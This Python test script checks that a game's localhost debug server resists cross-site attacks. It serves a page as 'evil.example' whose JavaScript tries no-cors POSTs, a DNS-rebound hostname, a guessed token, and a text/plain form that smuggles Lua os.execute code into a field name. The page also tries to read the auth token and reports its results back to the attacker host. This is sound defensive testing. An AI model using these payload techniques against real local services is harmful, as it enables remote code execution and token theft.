#!/usr/bin/python3
"""A web page of another site, open in headless Chromium while a game runs its debug server,
tries every way a page has to make the game run Lua that creates files (a no-cors text/plain
POST, the same to the server's other names and to a name rebound to 127.0.0.1, a POST with a
guessed token, a text/plain form), to make it write its glyph cache, and to read the token.
None of it may run. Then the same Lua sent with the token must run, so the page's failure is
the server's doing.

usage: cross_site_attack_test.py KADRELL_EXECUTABLE
"""
import http.server
import json
import os
import shutil
import subprocess
import sys
import tempfile
import threading
import time
import urllib.request

from debug_test_support import free_port, get, start_game, stop, wait_until

ATTACK_PAGE = """<!DOCTYPE html>
<title>a page of another site</title>
<body>
<script>
const server = 'http://127.0.0.1:%(port)d';
const code = %(code)s;
const results = {};

async function attempt(name, request) {
  try {
    const answer = await request;
    results[name] = 'sent, answer ' + answer.type + ' ' + answer.status;
  } catch (error) {
    results[name] = 'failed: ' + error.message;
  }
}

async function attack() {
  const simplePost = { method: 'POST', mode: 'no-cors', headers: { 'Content-Type': 'text/plain' }, body: code };
  await attempt('no-cors POST', fetch(server + '/lua', simplePost));
  await attempt('no-cors POST to localhost', fetch('http://localhost:%(port)d/lua', simplePost));
  await attempt('no-cors POST to a rebound name', fetch('http://rebound.example:%(port)d/lua', simplePost));
  await attempt('POST with a guessed token', fetch(server + '/lua', {
    method: 'POST', headers: { 'Content-Type': 'text/plain', 'X-Kadrell-Token': '0'.repeat(32) }, body: code }));
  await attempt('no-cors glyph dump', fetch(server + '/font_cache', { mode: 'no-cors' }));
  try {
    results.token = 'read: ' + await (await fetch(server + '/token')).text();
  } catch (error) {
    results.token = 'unreadable: ' + error.message;
  }
  try {
    results['token by a rebound name'] = 'read: ' + await (await fetch('http://rebound.example:%(port)d/token')).text();
  } catch (error) {
    results['token by a rebound name'] = 'unreadable: ' + error.message;
  }

  // A text/plain form sends "name=value": the Lua code is the name, its "=" hidden in a comment.
  const frame = document.createElement('iframe');
  frame.name = 'sink';
  document.body.append(frame);
  const loaded = new Promise((resolve) => { frame.onload = resolve; });
  const form = document.createElement('form');
  form.method = 'POST';
  form.enctype = 'text/plain';
  form.action = server + '/lua';
  form.target = 'sink';
  const field = document.createElement('input');
  field.name = code + ' --';
  field.value = '';
  form.append(field);
  document.body.append(form);
  form.submit();
  await Promise.race([loaded, new Promise((resolve) => setTimeout(resolve, 5000))]);
  results.form = 'submitted';

  await fetch('/report', { method: 'POST', body: JSON.stringify(results) });
}
attack();
</script>
"""


class AttackSite(http.server.BaseHTTPRequestHandler):
    """Serves the attack page and takes its report."""
    page = b""
    report = None

    def do_GET(self):
        self.send_response(200)
        self.send_header("Content-Type", "text/html")
        self.send_header("Content-Length", str(len(self.page)))
        self.end_headers()
        self.wfile.write(self.page)

    def do_POST(self):
        body = self.rfile.read(int(self.headers.get("Content-Length", "0")))
        AttackSite.report = json.loads(body)
        self.send_response(204)
        self.end_headers()

    def log_message(self, *arguments):
        pass


def main():
    kadrell = sys.argv[1]
    work = tempfile.mkdtemp(prefix="kadrell-cross-site-")
    processes = []
    site = None
    try:
        game = os.path.join(work, "game")
        os.makedirs(game)
        executed = os.path.join(work, "executed")
        opened = os.path.join(work, "opened")
        code = ("os.execute('touch %s') local f = io.open('%s', 'w') f:write('x') f:close()"
                % (executed, opened))
        port = free_port()
        processes.append(start_game(kadrell, game, "UTF-8", "utf-8",
                                    "[debug server=%d]\n[wait time=600000]\n" % port))
        base = "http://127.0.0.1:%d" % port
        token = wait_until("the debug server", lambda: get(base + "/token"))

        AttackSite.page = (ATTACK_PAGE % {"port": port, "code": json.dumps(code)}).encode()
        site = http.server.ThreadingHTTPServer(("127.0.0.1", free_port()), AttackSite)
        threading.Thread(target=site.serve_forever, daemon=True).start()
        page = "http://evil.example:%d/" % site.server_address[1]
        processes.append(subprocess.Popen(
            ["chromium", "--headless", "--no-sandbox", "--disable-gpu", "--disable-background-networking",
             "--no-first-run", "--user-data-dir=" + os.path.join(work, "profile"),
             "--host-resolver-rules=MAP evil.example 127.0.0.1, MAP rebound.example 127.0.0.1", page],
            stdout=subprocess.DEVNULL, stderr=subprocess.DEVNULL))
        report = wait_until("the attack page's report", lambda: AttackSite.report, seconds=120)
        for name, result in sorted(report.items()):
            print("%-28s %s" % (name, result))
        # Every request has been answered before the page reported; a second more for a slow
        # frame all the same.
        time.sleep(1)
        assert not os.path.exists(executed), "the page ran os.execute in the game"
        assert not os.path.exists(opened), "the page ran io.open in the game"
        assert not os.path.exists(os.path.join(game, "_font_cache")), "the page made the game write its glyph cache"
        assert token not in json.dumps(report), "the page read the token"

        # The same code with the token runs: the page was refused, not the code.
        request = urllib.request.Request(base + "/lua", data=code.encode(), method="POST",
                                         headers={"X-Kadrell-Token": token})
        with urllib.request.urlopen(request, timeout=10) as answer:
            text = answer.read().decode()
        if "Lua is not available" in text:
            print("SKIP: this build has no Lua")
            return 77
        assert os.path.exists(executed) and os.path.exists(opened), "the code did not run with the token: " + text
        print("nothing the page sent ran; the same code with the token did")
        return 0
    finally:
        if site:
            site.shutdown()
        stop(processes)
        shutil.rmtree(work, ignore_errors=True)


if __name__ == "__main__":
    sys.exit(main())
